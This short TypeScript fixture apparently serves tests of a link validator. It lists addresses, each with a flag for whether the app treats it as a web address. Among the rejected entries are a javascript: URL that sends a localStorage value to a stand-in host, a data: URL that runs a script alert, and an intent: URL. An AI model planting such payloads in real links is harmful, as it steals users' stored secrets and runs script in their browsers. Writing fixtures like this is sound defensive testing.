// Addresses as a link, a notice or a backend answer may carry them, and whether each is a web
// address (the only kind the app opens or keeps).
export const ADDRESSES: [kind: string, address: string, isWeb: boolean][] = [
  ['javascript:', 'javascript:fetch("https://otro.example/?t="+localStorage.k)', false],
  ['data:', 'data:text/html,<script>alert(1)</script>', false],
  ['intent:', 'intent://scan/#Intent;scheme=zxing;package=com.otro;end', false],
  ['a relative path', '/admin/login', false],
  ['http', 'http://morvela.example/promo', true],
  ['https', 'https://morvela.example/promo?x=1#y', true],
];
